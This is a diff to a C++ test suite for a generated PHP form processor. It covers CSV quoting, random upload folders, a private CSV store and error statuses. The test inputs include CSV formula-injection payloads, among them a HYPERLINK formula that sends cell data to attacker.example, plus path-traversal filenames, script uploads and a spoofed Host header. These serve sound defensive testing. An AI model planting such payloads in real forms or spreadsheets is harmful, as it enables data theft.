@@ -26,6 +26,7 @@
 #include <fstream>
 #include <memory>
 #include <regex>
+#include <set>
 #include <sstream>
 #include <string>
 #include <thread>
@@ -35,6 +36,34 @@ namespace fs = std::filesystem;
 
 namespace
 {
+// The one stored upload below the upload folder (a kept name sits in a
+// folder of its submission's own); empty when there is not exactly one.
+fs::path OnlyStoredFile(const fs::path& folder);
+
+// The one folder inside the upload folder (a submission's own); empty when
+// there is not exactly one.
+fs::path OwnUploadFolder(const fs::path& folder)
+{
+    std::vector<fs::path> folders;
+    std::error_code error;
+    for (const auto& entry : fs::directory_iterator(folder, error))
+        if (entry.is_directory())
+            folders.push_back(entry.path());
+    if (folders.size() != 1 || !std::regex_match(folders[0].filename().string(), std::regex("[0-9a-f]{32}")))
+        return fs::path();
+    return folders[0];
+}
+
+fs::path OnlyStoredFile(const fs::path& folder)
+{
+    std::vector<fs::path> files;
+    std::error_code error;
+    for (auto it = fs::recursive_directory_iterator(folder, error); it != fs::recursive_directory_iterator(); ++it)
+        if (it->is_regular_file() && it->path().filename() != "index.html")
+            files.push_back(it->path());
+    return files.size() == 1 ? files[0] : fs::path();
+}
+
 void ServedFill(CHtmlGenerator& g)
 {
     g.m_useFormProcessor = true;
@@ -93,18 +122,21 @@ protected:
         m_port = ChildProcess::FreePort();
         const std::string log = (m_scratch / "php.log").string();
         std::vector<std::string> args = {m_php};
-        for (const std::string& setting : settings)
-        {
-            args.push_back("-d");
-            args.push_back(setting);
-        }
         for (const std::string& arg : {std::string("-d"), "sendmail_path=" + (sendmail.empty() ? m_sendmail : sendmail),
                                        std::string("-d"), std::string("upload_max_filesize=8M"), std::string("-d"),
                                        std::string("post_max_size=16M"), std::string("-d"),
                                        std::string("file_uploads=1"), std::string("-d"),
                                        std::string("display_errors=stderr"), std::string("-d"),
-                                       std::string("error_reporting=E_ALL"), std::string("-S"),
-                                       "127.0.0.1:" + std::to_string(m_port), std::string("-t"), m_root.string()})
+                                       std::string("error_reporting=E_ALL")})
+            args.push_back(arg);
+        // The test's own settings come last and win.
+        for (const std::string& setting : settings)
+        {
+            args.push_back("-d");
+            args.push_back(setting);
+        }
+        for (const std::string& arg : {std::string("-S"), "127.0.0.1:" + std::to_string(m_port), std::string("-t"),
+                                       m_root.string()})
             args.push_back(arg);
         if (!m_server.Start(args, log, {}, m_root.string()))
             return false;
@@ -158,6 +190,7 @@ TEST_F(FormProcessorServer, StoresUploadsWritesCsvMailsAndRedirects)
         {"comments", "two\r\nlines, with comma"},
         {"colour[]", "red"},
         {"colour[]", "blue"},
+        {"path", "C:\\Users\\me\\report.doc"},
         {"submit", "Send"},
         {"document", "hello upload", "notes file.txt", "text/plain"},
         {"picture", std::string("\x89PNG\r\n\x1a\n", 8), "dot.png", "image/png"},
@@ -173,10 +206,12 @@ TEST_F(FormProcessorServer, StoresUploadsWritesCsvMailsAndRedirects)
     ASSERT_EQ(stored.size(), 2u);
     EXPECT_EQ(ServedRead(m_root / "upload" / "index.html"), "");
     std::sort(stored.begin(), stored.end(), [](const fs::path& a, const fs::path& b) {
-        return a.filename().string().substr(7) < b.filename().string().substr(7);
+        return a.filename().string().substr(33) < b.filename().string().substr(33);
     });
-    EXPECT_TRUE(std::regex_match(stored[0].filename().string(), std::regex("[1-9][0-9]{5}_dot\\.png")));
-    EXPECT_TRUE(std::regex_match(stored[1].filename().string(), std::regex("[1-9][0-9]{5}_notes_file\\.txt")));
+    // One random prefix per submission, too long to guess.
+    EXPECT_TRUE(std::regex_match(stored[0].filename().string(), std::regex("[0-9a-f]{32}_dot\\.png")));
+    EXPECT_TRUE(std::regex_match(stored[1].filename().string(), std::regex("[0-9a-f]{32}_notes_file\\.txt")));
+    EXPECT_EQ(stored[0].filename().string().substr(0, 32), stored[1].filename().string().substr(0, 32));
     EXPECT_EQ(ServedRead(stored[1]), "hello upload");
     struct stat info{};
     ASSERT_EQ(stat((m_root / "upload").c_str(), &info), 0);
@@ -184,11 +219,12 @@ TEST_F(FormProcessorServer, StoresUploadsWritesCsvMailsAndRedirects)
     ASSERT_EQ(stat(stored[1].c_str(), &info), 0);
     EXPECT_EQ(info.st_mode & 07777, 0644u);
 
-    // The CSV line: time, separator, address, then every reported field.
+    // The CSV line: time, separator, address, then every reported field,
+    // each quoted.
     const std::string csv = ServedRead(m_root / "form.csv");
     EXPECT_TRUE(std::regex_match(csv, std::regex(
-        "\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d,127\\.0\\.0\\.1,visitor@example\\.org,Ann O'Neil,"
-        "two lines  with comma,red\\|blue,\r\n")))
+        "\"\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d\",\"127\\.0\\.0\\.1\",\"visitor@example\\.org\",\"Ann O'Neil\","
+        "\"two lines  with comma\",\"red\\|blue\",\"C:\\\\Users\\\\me\\\\report\\.doc\",\"\"\r\n")))
         << csv;
 
     // The mail to the owner and the automatic reply.
@@ -206,6 +242,8 @@ TEST_F(FormProcessorServer, StoresUploadsWritesCsvMailsAndRedirects)
     EXPECT_NE(mail.body.find("Values submitted from the site:\nIP Address : 127.0.0.1\n"), std::string::npos);
     EXPECT_NE(mail.body.find("Full Name : Ann O'Neil\n"), std::string::npos) << mail.body;
     EXPECT_NE(mail.body.find("Colour : red,blue\n"), std::string::npos);
+    // A backslash the visitor typed stays.
+    EXPECT_NE(mail.body.find("Path : C:\\Users\\me\\report.doc\n"), std::string::npos) << mail.body;
     EXPECT_EQ(mail.body.find("Submit : "), std::string::npos);
     // The links are paths from the site's root: no request header in them.
     EXPECT_NE(mail.body.find("The following files have been uploaded:\nnotes file.txt: /upload/" +
@@ -293,7 +331,7 @@ TEST_F(FormProcessorServer, RefusesAttackInputs)
     {
         SCOPED_TRACE(attack.what);
         const ServedAnswer answer = ServedPost(m_port, "/form.php", attack.parts);
-        EXPECT_EQ(answer.status, 200);
+        EXPECT_EQ(answer.status, 400);
         EXPECT_EQ(answer.Location(), "");
         EXPECT_NE(answer.body.find("<html><body><p>"), std::string::npos) << answer.body;
         EXPECT_NE(answer.body.find(attack.errorText), std::string::npos) << answer.body;
@@ -306,7 +344,8 @@ TEST_F(FormProcessorServer, RefusesAttackInputs)
     const ServedAnswer climbed = ServedPost(m_port, "/form.php", {
         {"email", "a@example.org"}, {"f", "plain", "../../outside me.txt", "text/plain"}});
     EXPECT_EQ(climbed.status, 302) << climbed.body;
-    EXPECT_EQ(ServedRead(m_root / "upload" / "outside me.txt"), "plain");
+    EXPECT_EQ(ServedRead(OnlyStoredFile(m_root / "upload")), "plain");
+    EXPECT_EQ(OnlyStoredFile(m_root / "upload").filename(), "outside me.txt");
     EXPECT_FALSE(fs::exists(m_scratch / "outside me.txt"));
     EXPECT_FALSE(fs::exists(m_root / "outside me.txt"));
     EXPECT_EQ(PhpProblems(), "");
@@ -318,7 +357,7 @@ TEST_F(FormProcessorServer, FailedMailShowsTheErrorPage)
     ServedFill(g);
     ASSERT_TRUE(Serve(g, wxString(), "/bin/false"));
     const ServedAnswer answer = ServedPost(m_port, "/form.php", {{"email", "visitor@example.org"}, {"x", "1"}});
-    EXPECT_EQ(answer.status, 200);
+    EXPECT_EQ(answer.status, 500);
     EXPECT_EQ(answer.Location(), "");
     EXPECT_NE(answer.body.find("<p>The message could not be sent!\n<br></p>"), std::string::npos) << answer.body;
 }
@@ -444,7 +483,12 @@ TEST_F(FormProcessorServer, KeepsTheDefaultCsvPrivateAndItsValuesInert)
         {"f", "\t=1"},
         {"g[]", "=2"},
         {"g[]", "plain"},
-        {"h", "a=b, fine"}});
+        {"h", "a=b, fine"},
+        // Typed with quotes: a spreadsheet reads a quoted field's content.
+        {"i", "\"=1+1\""},
+        {"j", "\"=HYPERLINK(\"\"http://attacker.example/?d=\"\"&C1)\""},
+        {"k", " \" \"-2"},
+        {"l", "say \"hi\""}});
     ASSERT_EQ(answer.status, 302) << answer.body << PhpProblems();
     EXPECT_FALSE(fs::exists(m_root / "formdata.csv"));
     EXPECT_EQ(ServedGet(m_port, "/formdata.csv").status, 404);
@@ -476,13 +520,18 @@ TEST_F(FormProcessorServer, KeepsTheDefaultCsvPrivateAndItsValuesInert)
         EXPECT_EQ(got.body, "");
     }
 
+    // Every field quoted (a quote in it doubled), and a value that starts
+    // with a formula sign after blanks and quotes kept as text.
     const std::string csv = ServedRead(data);
-    EXPECT_TRUE(std::regex_match(csv, std::regex(
-        "<\\?php exit; \\?>\n"
-        "\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d,127\\.0\\.0\\.1,visitor@example\\.org,"
-        "'=HYPERLINK\\(\"http://evil\\.example\" \"x\"\\),'\\+1\\+2,'-3,'@SUM\\(1\\),'  =1\\+1,'\t=1,"
-        "'=2\\|plain,a=b  fine\r\n")))
+    const std::string head = "<?php exit; ?>\n\"";
+    ASSERT_EQ(csv.compare(0, head.size(), head), 0) << csv;
+    EXPECT_TRUE(std::regex_match(csv.substr(head.size(), 19), std::regex("\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d")))
         << csv;
+    EXPECT_EQ(csv.substr(head.size() + 19),
+              "\",\"127.0.0.1\",\"visitor@example.org\",\"'=HYPERLINK(\"\"http://evil.example\"\" \"\"x\"\")\",\"'+1+2\","
+              "\"'-3\",\"'@SUM(1)\",\"'  =1+1\",\"'\t=1\",\"'=2|plain\",\"a=b  fine\",\"'\"\"=1+1\"\"\","
+              "\"'\"\"=HYPERLINK(\"\"\"\"http://attacker.example/?d=\"\"\"\"&C1)\"\"\",\"' \"\" \"\"-2\","
+              "\"say \"\"hi\"\"\"\r\n");
 
     // A second submission finds the same folder.
     ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "b@example.org"}, {"a", "-x"}}).status, 302);
@@ -491,10 +540,10 @@ TEST_F(FormProcessorServer, KeepsTheDefaultCsvPrivateAndItsValuesInert)
         if (entry.is_directory())
             after.push_back(entry.path());
     EXPECT_EQ(after, folders);
-    EXPECT_NE(ServedRead(data).find(",b@example.org,'-x\r\n"), std::string::npos);
+    EXPECT_NE(ServedRead(data).find(",\"b@example.org\",\"'-x\"\r\n"), std::string::npos);
     // A leading tab is guarded by itself, with no formula sign after it.
     ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "c@example.org"}, {"a", "\tplain"}}).status, 302);
-    EXPECT_NE(ServedRead(data).find(",c@example.org,'\tplain\r\n"), std::string::npos);
+    EXPECT_NE(ServedRead(data).find(",\"c@example.org\",\"'\tplain\"\r\n"), std::string::npos);
     EXPECT_EQ(PhpProblems(), "");
 }
 
@@ -518,7 +567,7 @@ TEST_F(FormProcessorServer, EarlierSubmissionsMoveBehindTheExit)
     EXPECT_EQ(ServedGet(m_port, "/" + name + "/formdata.csv").status, 404);
     const std::string data = ServedRead(m_root / name / (name + ".php"));
     EXPECT_TRUE(std::regex_match(data, std::regex("<\\?php exit; \\?>\n2020-01-01 10:00:00,10\\.0\\.0\\.1,old@example\\.org\r\n"
-                                                  "[-0-9 :]+,127\\.0\\.0\\.1,new@example\\.org\r\n")))
+                                                  "\"[-0-9 :]+\",\"127\\.0\\.0\\.1\",\"new@example\\.org\"\r\n")))
         << data;
     EXPECT_EQ(ServedGet(m_port, "/" + name + "/" + name + ".php").body, "");
     EXPECT_EQ(ServedRead(m_root / name / "index.html"), "");
@@ -526,29 +575,78 @@ TEST_F(FormProcessorServer, EarlierSubmissionsMoveBehindTheExit)
 }
 
 // Where PHP may write beside the site's document root, the submissions go
-// there, out of every visitor's reach, and nothing goes into the site.
+// there and nothing goes into the site. That folder may be another site's
+// document root: the store is kept as inside the site, a PHP file that ends
+// every request at its first line, in a folder with an unguessable name, a
+// deny-all .htaccess and an empty index. Lines that an earlier version kept
+// there as a plain "formdata_<md5 of the page's folder>/formdata.csv" move
+// in, and the old folder goes.
 TEST_F(FormProcessorServer, KeepsTheDefaultCsvOutsideTheSite)
 {
     CHtmlGenerator g;
     ServedFill(g);
     g.m_writeCsv = true;
     g.m_csvFileName = "./formdata.csv";
+    std::string md5;
+    ASSERT_EQ(ChildProcess::Run({m_php, "-r", "echo md5(realpath($argv[1]));", m_root.string()}, md5), 0) << md5;
+    const fs::path old = m_scratch / ("formdata_" + md5);
+    fs::create_directories(old);
+    std::ofstream(old / "index.html") << "";
+    std::ofstream(old / "formdata.csv", std::ios::binary) << "2020-01-01 10:00:00,10.0.0.1,old@example.org\r\n";
     ASSERT_TRUE(Serve(g));
     ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "visitor@example.org"}, {"a", "words"}}).status, 302)
         << PhpProblems();
+    ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "second@example.org"}}).status, 302) << PhpProblems();
     for (const auto& entry : fs::directory_iterator(m_root))
         EXPECT_EQ(entry.path().filename().string().rfind("formdata", 0), std::string::npos) << entry.path();
+    EXPECT_FALSE(fs::exists(old));
+
     std::vector<fs::path> folders;
+    std::vector<fs::path> files;
     for (const auto& entry : fs::directory_iterator(m_scratch.Path()))
         if (entry.path().filename().string().rfind("formdata_", 0) == 0)
-            folders.push_back(entry.path());
+            (entry.is_directory() ? folders : files).push_back(entry.path());
     ASSERT_EQ(folders.size(), 1u);
-    EXPECT_TRUE(std::regex_match(folders[0].filename().string(), std::regex("formdata_[0-9a-f]{32}")));
-    EXPECT_TRUE(std::regex_match(ServedRead(folders[0] / "formdata.csv"), std::regex(
-        "\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d,127\\.0\\.0\\.1,visitor@example\\.org,words\r\n")));
+    const std::string name = folders[0].filename().string();
+    EXPECT_TRUE(std::regex_match(name, std::regex("formdata_[0-9a-f]{32}"))) << name;
+    EXPECT_NE(name, "formdata_" + md5);
+    // The folder's name is kept behind an exit line.
+    ASSERT_EQ(files.size(), 1u);
+    EXPECT_EQ(files[0].filename(), "formdata_folder_" + md5 + ".php");
+    EXPECT_EQ(ServedRead(files[0]), "<?php exit; ?>" + name + "\n");
+    EXPECT_EQ(ServedRead(folders[0] / "index.html"), "");
+    EXPECT_NE(ServedRead(folders[0] / ".htaccess").find("Require all denied\n"), std::string::npos);
+    EXPECT_FALSE(fs::exists(folders[0] / "formdata.csv"));
+    const fs::path data = folders[0] / (name + ".php");
+    EXPECT_TRUE(std::regex_match(ServedRead(data), std::regex(
+        "<\\?php exit; \\?>\n2020-01-01 10:00:00,10\\.0\\.0\\.1,old@example\\.org\r\n"
+        "\"\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d\",\"127\\.0\\.0\\.1\",\"visitor@example\\.org\",\"words\"\r\n"
+        "\"[-0-9 :]+\",\"127\\.0\\.0\\.1\",\"second@example\\.org\"\r\n")))
+        << ServedRead(data);
     struct stat info{};
-    ASSERT_EQ(stat((folders[0] / "formdata.csv").c_str(), &info), 0);
+    ASSERT_EQ(stat(folders[0].c_str(), &info), 0);
+    EXPECT_EQ(info.st_mode & 07777, 0700u);
+    ASSERT_EQ(stat(data.c_str(), &info), 0);
     EXPECT_EQ(info.st_mode & 07777, 0600u);
+
+    // The folder beside the site served as a site of its own: nothing of
+    // the submissions shows.
+    ChildProcess outer;
+    const int port = ChildProcess::FreePort();
+    ASSERT_TRUE(outer.Start({m_php, "-S", "127.0.0.1:" + std::to_string(port), "-t", m_scratch.Path().string()},
+                            (m_scratch / "outer.log").string(), {}, m_scratch.Path().string()));
+    ASSERT_TRUE(ChildProcess::WaitForPort(port, 10000));
+    for (const std::string& target :
+         {"/" + files[0].filename().string(), "/" + name + "/" + name + ".php", "/" + name + "/",
+          "/formdata_" + md5 + "/formdata.csv", "/formdata_" + md5 + "/"})
+    {
+        SCOPED_TRACE(target);
+        const ServedAnswer got = ServedGet(port, target);
+        EXPECT_NE(got.status, 0);
+        EXPECT_EQ(got.body.find("example.org"), std::string::npos) << got.body;
+        EXPECT_EQ(got.body.find(name), std::string::npos) << got.body;
+    }
+    outer.Stop();
     EXPECT_EQ(PhpProblems(), "");
 }
 
@@ -563,7 +661,7 @@ TEST_F(FormProcessorServer, NamedCsvKeepsItsPlace)
     ASSERT_TRUE(Serve(g));
     ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "v@example.org"}, {"x", "=1;2"}}).status, 302);
     const std::string csv = ServedRead(m_root / "form.csv");
-    EXPECT_NE(csv.find(";127.0.0.1;v@example.org;'=1 2\r\n"), std::string::npos) << csv;
+    EXPECT_NE(csv.find("\";\"127.0.0.1\";\"v@example.org\";\"'=1 2\"\r\n"), std::string::npos) << csv;
     EXPECT_FALSE(fs::exists(m_root / "formdata_folder.php"));
 }
 
@@ -585,7 +683,7 @@ TEST_F(FormProcessorServer, StoresOnlyInertUploads)
         SCOPED_TRACE(refused);
         const ServedAnswer answer = ServedPost(m_port, "/form.php", {
             {"email", "a@example.org"}, {"f", "<script>alert(1)</script>", refused, "image/png"}});
-        EXPECT_EQ(answer.status, 200);
+        EXPECT_EQ(answer.status, 400);
         EXPECT_NE(answer.body.find("is not allowed!"), std::string::npos) << answer.body;
         EXPECT_FALSE(fs::exists(m_root / "upload"));
     }
@@ -603,9 +701,11 @@ TEST_F(FormProcessorServer, StoresOnlyInertUploads)
         parts.push_back({"f" + std::to_string(i), "data" + std::to_string(i), allowed[i].first,
                          "application/octet-stream"});
     ASSERT_EQ(ServedPost(m_port, "/form.php", parts).status, 302) << PhpProblems();
+    const fs::path own = OwnUploadFolder(m_root / "upload");
     for (size_t i = 0; i < allowed.size(); ++i)
-        EXPECT_EQ(ServedRead(m_root / "upload" / allowed[i].second), "data" + std::to_string(i)) << allowed[i].first;
+        EXPECT_EQ(ServedRead(own / allowed[i].second), "data" + std::to_string(i)) << allowed[i].first;
     EXPECT_EQ(ServedRead(m_root / "upload" / "index.html"), "");
+    EXPECT_EQ(ServedRead(own / "index.html"), "");
     EXPECT_EQ(PhpProblems(), "");
 }
 
@@ -623,12 +723,14 @@ TEST_F(FormProcessorServer, HostHeaderChoosesNeitherFolderNorLinks)
     const ServedAnswer answer = ServedPost(m_port, "/form.php", {
         {"email", "a@example.org"}, {"f", "plain", "note.txt", "text/plain"}}, "evil.example");
     ASSERT_EQ(answer.status, 302) << answer.body << PhpProblems();
-    EXPECT_EQ(ServedRead(m_root / "upload" / "note.txt"), "plain");
+    const fs::path own = OwnUploadFolder(m_root / "upload");
+    EXPECT_EQ(ServedRead(own / "note.txt"), "plain");
     EXPECT_FALSE(fs::exists(m_root / "evil.example"));
     const std::vector<ServedMail> mails = Mails();
     ASSERT_EQ(mails.size(), 1u);
     EXPECT_EQ(mails[0].body.find("evil"), std::string::npos) << mails[0].body;
-    EXPECT_NE(mails[0].body.find("note.txt: /upload/note.txt\n"), std::string::npos) << mails[0].body;
+    EXPECT_NE(mails[0].body.find("note.txt: /upload/" + own.filename().string() + "/note.txt\n"), std::string::npos)
+        << mails[0].body;
     EXPECT_EQ(PhpProblems(), "");
 }
 
@@ -652,23 +754,33 @@ TEST_F(FormProcessorServer, StoredUploadNamesAreUnique)
                                                    {"g", "second", "report.pdf", "application/pdf"}}).status, 302);
         ASSERT_EQ(ServedPost(m_port, "/form.php", {{"email", "b@example.org"},
                                                    {"f", "third", "report.pdf", "application/pdf"}}).status, 302);
+        // Names below the upload folder: a kept name in a folder of its
+        // submission's own.
         std::vector<std::string> contents;
         std::vector<std::string> names;
-        for (const auto& entry : fs::directory_iterator(m_root / "upload"))
+        for (auto it = fs::recursive_directory_iterator(m_root / "upload"); it != fs::recursive_directory_iterator(); ++it)
         {
-            if (entry.path().filename() == "index.html")
+            if (!it->is_regular_file() || it->path().filename() == "index.html")
                 continue;
-            contents.push_back(ServedRead(entry.path()));
-            names.push_back(entry.path().filename().string());
+            contents.push_back(ServedRead(it->path()));
+            names.push_back(fs::relative(it->path(), m_root / "upload").string());
         }
         std::sort(contents.begin(), contents.end());
         EXPECT_EQ(contents, (std::vector<std::string>{"first", "second", "third"}));
-        if (keep)
-            EXPECT_EQ(ServedRead(m_root / "upload" / "report.pdf"), "first");
         for (const std::string& name : names)
-            EXPECT_TRUE(std::regex_match(name, keep ? std::regex("report(_[0-9a-f]{8})?\\.pdf")
-                                                    : std::regex("[1-9][0-9]{5}_report\\.pdf")))
+            EXPECT_TRUE(std::regex_match(name, keep ? std::regex("[0-9a-f]{32}/report(_[0-9a-f]{8})?\\.pdf")
+                                                    : std::regex("[0-9a-f]{32}_report\\.pdf")))
                 << name;
+        if (keep)
+        {
+            // Each submission's folder: the first file keeps its name.
+            std::set<std::string> own;
+            for (const std::string& name : names)
+                own.insert(name.substr(0, 32));
+            EXPECT_EQ(own.size(), 2u);
+            for (const std::string& folder : own)
+                EXPECT_TRUE(fs::exists(m_root / "upload" / folder / "report.pdf")) << folder;
+        }
         // Every link in the owner's mails names its own file.
         std::vector<std::string> linked;
         for (const ServedMail& mail : Mails())
@@ -785,7 +897,7 @@ TEST_F(FormProcessorServer, PublishedFormPageProcessesASubmission)
         if (entry.path().filename() != "index.html")
             stored.push_back(entry.path());
     ASSERT_EQ(stored.size(), 1u);
-    EXPECT_TRUE(std::regex_match(stored[0].filename().string(), std::regex("[1-9][0-9]{5}_cv\\.pdf")));
+    EXPECT_TRUE(std::regex_match(stored[0].filename().string(), std::regex("[0-9a-f]{32}_cv\\.pdf")));
     EXPECT_EQ(ServedRead(stored[0]), "%PDF-1.4");
     EXPECT_NE(mails[0].body.find("cv.pdf: /files/" + stored[0].filename().string() + "\n"), std::string::npos)
         << mails[0].body;
@@ -794,14 +906,15 @@ TEST_F(FormProcessorServer, PublishedFormPageProcessesASubmission)
     std::string csv;
     for (const auto& entry : fs::directory_iterator(m_scratch.Path()))
         if (entry.is_directory() && entry.path().filename().string().rfind("formdata_", 0) == 0)
-            csv = ServedRead(entry.path() / "formdata.csv");
+            csv = ServedRead(entry.path() / (entry.path().filename().string() + ".php"));
     EXPECT_TRUE(std::regex_match(csv, std::regex(
-        "\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d,127\\.0\\.0\\.1,visitor@example\\.org,Ann O'Neil,'=1\\+1\r\n")))
+        "<\\?php exit; \\?>\n\"\\d{4}-\\d\\d-\\d\\d \\d\\d:\\d\\d:\\d\\d\",\"127\\.0\\.0\\.1\",\"visitor@example\\.org\","
+        "\"Ann O'Neil\",\"'=1\\+1\"\r\n")))
         << csv;
 
     // A bad sender's address shows the error page with the reason.
     const ServedAnswer refused = ServedPost(m_port, "/contact.php", {{"email", "not an address"}});
-    EXPECT_EQ(refused.status, 200);
+    EXPECT_EQ(refused.status, 400);
     EXPECT_NE(refused.body.find("<p class=\"error\">The specified email address is invalid!"), std::string::npos)
         << refused.body;
     EXPECT_EQ(Mails().size(), 1u);
@@ -839,7 +952,7 @@ TEST_F(FormProcessorServer, UploadThatCannotBeStoredShowsTheErrorPage)
     std::ofstream(m_root / "upload") << "a file where the folder should be";
     const ServedAnswer answer = ServedPost(m_port, "/form.php", {
         {"email", "a@example.org"}, {"words", "kept"}, {"f", "plain", "note.txt", "text/plain"}});
-    EXPECT_EQ(answer.status, 200);
+    EXPECT_EQ(answer.status, 500);
     EXPECT_EQ(answer.Location(), "");
     EXPECT_NE(answer.body.find("<p>The file note.txt could not be stored!\n<br></p>"), std::string::npos)
         << answer.body;
@@ -865,12 +978,16 @@ TEST_F(FormProcessorServer, BuiltInPagesWhenNoneIsSet)
         std::string sendmail;
         std::vector<ServedPart> parts;
         const char* shown;
+        int status;
     };
+    // An error answers with an error status: a refused input 400, a mail
+    // the server did not take 500.
     const std::vector<Case> cases = {
-        {"sent", std::string(), {{"email", "a@example.org"}}, "<p>Thank you! Your message has been sent.</p>"},
+        {"sent", std::string(), {{"email", "a@example.org"}}, "<p>Thank you! Your message has been sent.</p>", 200},
         {"bad sender", std::string(), {{"email", "not an address"}},
-         "<p>The specified email address is invalid!\n<br></p>"},
-        {"mail refused", "/bin/false", {{"email", "a@example.org"}}, "<p>The message could not be sent!\n<br></p>"},
+         "<p>The specified email address is invalid!\n<br></p>", 400},
+        {"mail refused", "/bin/false", {{"email", "a@example.org"}}, "<p>The message could not be sent!\n<br></p>",
+         500},
     };
     for (const Case& c : cases)
     {
@@ -882,8 +999,10 @@ TEST_F(FormProcessorServer, BuiltInPagesWhenNoneIsSet)
         m_server.Stop();
         ASSERT_TRUE(Serve(g, wxString(), c.sendmail));
         const ServedAnswer answer = ServedPost(m_port, "/form.php", c.parts);
-        EXPECT_EQ(answer.status, 200) << answer.headers;
+        EXPECT_EQ(answer.status, c.status) << answer.headers;
         EXPECT_EQ(answer.Location(), "");
+        EXPECT_NE(answer.headers.find("\r\nContent-Type: text/html; charset=UTF-8\r\n"), std::string::npos)
+            << answer.headers;
         EXPECT_EQ(answer.body.rfind("<!doctype html><html><head><meta charset=\"UTF-8\">", 0), 0u) << answer.body;
         EXPECT_NE(answer.body.find(c.shown), std::string::npos) << answer.body;
     }
@@ -894,7 +1013,156 @@ TEST_F(FormProcessorServer, BuiltInPagesWhenNoneIsSet)
     m_server.Stop();
     ASSERT_TRUE(Serve(g));
     const ServedAnswer answer = ServedPost(m_port, "/form.php", {{"email", "bad"}});
+    EXPECT_EQ(answer.status, 400);
     EXPECT_NE(answer.body.find("<p>The specified email address is invalid!\n<br></p>"), std::string::npos)
         << answer.body;
+    EXPECT_EQ(PhpProblems(), "");
+}
+
+// The upload limit holds the same edge stored or attached: a file of
+// exactly the limit is taken, one byte more is not.
+TEST_F(FormProcessorServer, AFileOfExactlyTheLimitIsTakenStoredOrAttached)
+{
+    for (const bool stored : {true, false})
+    {
+        SCOPED_TRACE(stored ? "stored" : "attached");
+        CHtmlGenerator g;
+        ServedFill(g);
+        g.m_uploadFiles = stored;
+        m_server.Stop();
+        fs::remove_all(m_mails);
+        fs::create_directories(m_mails);
+        ASSERT_TRUE(Serve(g, "1"));
+
+        const ServedAnswer exact = ServedPost(m_port, "/form.php", {
+            {"email", "a@example.org"}, {"f", std::string(1024, 'x'), "exact.txt", "text/plain"}});
+        EXPECT_EQ(exact.status, 302) << exact.body;
+        ASSERT_EQ(Mails().size(), 1u);
+        if (stored)
+            EXPECT_EQ(ServedRead(OnlyStoredFile(m_root / "upload")), std::string(1024, 'x'));
+        else
+            EXPECT_NE(Mails()[0].body.find("filename=\"exact.txt\""), std::string::npos) << Mails()[0].body;
+
+        const ServedAnswer over = ServedPost(m_port, "/form.php", {
+            {"email", "a@example.org"}, {"f", std::string(1025, 'x'), "over.txt", "text/plain"}});
+        if (stored)
+        {
+            EXPECT_EQ(over.status, 400);
+            EXPECT_NE(over.body.find("is bigger than the allowed 1 Kbytes!"), std::string::npos) << over.body;
+            EXPECT_EQ(Mails().size(), 1u);
+        }
+        else
+        {
+            EXPECT_EQ(over.status, 302);
+            ASSERT_EQ(Mails().size(), 2u);
+            EXPECT_EQ(Mails()[1].body.find("over.txt"), std::string::npos) << Mails()[1].body;
+        }
+    }
+    EXPECT_EQ(PhpProblems(), "");
+}
+
+// post_max_size = 0 means no limit: nothing is reported as cut.
+TEST_F(FormProcessorServer, NoPostLimitCutsNothing)
+{
+    CHtmlGenerator g;
+    ServedFill(g);
+    WritePage(g);
+    ASSERT_TRUE(Start(std::string(), {"post_max_size=0"}));
+    const ServedAnswer answer = ServedPost(m_port, "/form.php", {{"email", "a@example.org"}, {"words", "all here"}});
+    EXPECT_EQ(answer.status, 302) << answer.body;
+    ASSERT_EQ(Mails().size(), 1u);
+    EXPECT_EQ(Mails()[0].body.find("post_max_size"), std::string::npos) << Mails()[0].body;
+    EXPECT_NE(Mails()[0].body.find("Words : all here\n"), std::string::npos) << Mails()[0].body;
+}
+
+// PHP keeps the first max_input_vars fields and drops the rest: a
+// submission that reaches the limit is reported as cut, as an over-size
+// post is; one below it is not.
+TEST_F(FormProcessorServer, MoreFieldsThanTheServerTakesAreReportedAsCut)
+{
+    CHtmlGenerator g;
+    ServedFill(g);
+    WritePage(g);
+    ASSERT_TRUE(Start(std::string(), {"max_input_vars=40"}));
+    for (const int fields : {38, 39, 60})
+    {
+        SCOPED_TRACE(fields);
+        fs::remove_all(m_mails);
+        fs::create_directories(m_mails);
+        std::vector<ServedPart> parts = {{"email", "a@example.org"}};
+        for (int i = 1; i < fields; ++i)
+            parts.push_back({"f" + std::to_string(i), "v"});
+        const ServedAnswer answer = ServedPost(m_port, "/form.php", parts);
+        const bool cut = fields >= 40;
+        EXPECT_EQ(answer.status, cut ? 413 : 302) << answer.body;
+        ASSERT_EQ(Mails().size(), 1u);
+        EXPECT_EQ(Mails()[0].body.find("max_input_vars") != std::string::npos, cut) << Mails()[0].body;
+        if (cut)
+            EXPECT_NE(answer.body.find("max_input_vars"), std::string::npos) << answer.body;
+    }
+}
+
+// The mail and the script's own pages name the encoding the browser posted
+// in: the form's accept-charset, else the page's as the browser read it
+// (PHP's default_charset header before the page's meta element); browsers
+// post a Latin-1 page as windows-1252. The automatic reply holds only the
+// owner's text, written in UTF-8.
+TEST_F(FormProcessorServer, MailAndOwnPagesNameTheEncodingThePostCameIn)
+{
+    struct Case
+    {
+        const char* what;
+        const char* acceptCharset;
+        const char* pageCharset;
+        const char* defaultCharset;   // PHP's; nullptr: its own default (UTF-8)
+        std::string posted;
+        const char* expected;
+    };
+    const std::vector<Case> cases = {
+        {"PHP's header", "", "ISO-8859-1", nullptr, "Zo\xC3\xAB \xE6\x9D\xB1\xE4\xBA\xAC", "UTF-8"},
+        {"form's charset", "ISO-8859-1", "UTF-8", nullptr, "Zo\xEB &#26481;", "windows-1252"},
+        {"page's meta", "", "ISO-8859-1", "", "Zo\xEB", "windows-1252"},
+        {"page's meta in UTF-8", "", "UTF-8", "", "Zo\xC3\xAB", "UTF-8"},
